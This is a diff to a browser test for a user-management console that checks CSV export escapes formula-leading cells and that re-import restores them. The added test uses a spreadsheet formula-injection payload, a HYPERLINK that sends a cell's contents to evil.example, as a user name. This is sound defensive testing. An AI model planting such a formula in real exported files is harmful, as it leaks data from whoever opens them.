@@ -1,7 +1,8 @@
 // The user page in a real browser against a running server:
 //   node tests/step2-users.mjs <console base URL>
 // Users created, filtered, exported (the downloaded file's bytes) and
-// imported from a CSV file (preview, then the server's result).
+// imported from a CSV file (preview, then the server's result); an exported
+// formula-like name imported back.
 import assert from 'node:assert/strict';
 import { readFile } from 'node:fs/promises';
 import { check, finish, launch, openPage, signedIn, toast } from './lib.mjs';
@@ -101,6 +102,40 @@ await check('a file of 501 rows is refused before anything is sent', async () =>
   assert.equal(await page.getByTestId('import-problem').innerText(), '单次最多导入 500 条，当前文件包含 501 条，请拆分后分批导入');
   assert.equal(await page.getByTestId('import-confirm').isDisabled(), true);
   assert.equal((await api('/api/user/list?keyword=many')).data.total, 0);
+});
+
+await check('a name that starts a formula is exported as text and comes back whole through the import', async () => {
+  await page.keyboard.press('Escape');
+  await page.getByTestId('import-problem').waitFor({ state: 'detached' });
+  const evil = '=HYPERLINK("http://evil.example/?"&A2,"点我")';
+  await api('/api/user/create', { account: 'fx_one', password: 'secret1', name: evil, mobile: '+86 138', job: '@admin' });
+  await search('fx_');
+  await page.waitForFunction(() => document.querySelectorAll('[data-testid="users-table"] .ant-table-row').length === 1);
+  const [download] = await Promise.all([page.waitForEvent('download'), page.getByTestId('users-export').click()]);
+  const line = (await readFile(await download.path())).subarray(3).toString('utf8').split('\n')[1];
+  // Each cell that would start a formula is written after the text mark.
+  const cells = line.match(/^fx_one,("'=HYPERLINK\((?:[^"]|"")*"),,('\+86 138),,('@admin),正常,/);
+  assert.ok(cells, line);
+
+  // The cells as written, moved into an import file for another account.
+  const csv = `账号,姓名,密码,部门名称,手机,邮箱,职位\nfx_two,${cells[1]},pw1234,,${cells[2]},,${cells[3]}\n`;
+  await page.getByTestId('users-import').click();
+  await page.locator('.ant-modal input[type=file]').setInputFiles({ name: 'fx.csv', mimeType: 'text/csv', buffer: Buffer.from(csv) });
+  await page.getByTestId('import-count').waitFor();
+  assert.deepEqual(await page.getByTestId('import-preview').locator('.ant-table-row').first().locator('td').allInnerTexts(), [
+    'fx_two', evil, '', '+86 138', '', '@admin',
+  ]);
+  await page.getByTestId('import-confirm').click();
+  await page.getByTestId('import-result').waitFor();
+  assert.match(await page.getByTestId('import-result').innerText(), /合计 1 · 成功 1 · 跳过 0 · 失败 0/);
+  const users = (await api('/api/user/list?keyword=fx_')).data.list;
+  assert.deepEqual(
+    users.map((u) => [u.account, u.name, u.mobile, u.job]),
+    [
+      ['fx_one', evil, '+86 138', '@admin'],
+      ['fx_two', evil, '+86 138', '@admin'],
+    ],
+  );
 });
 
 await finish(browser);
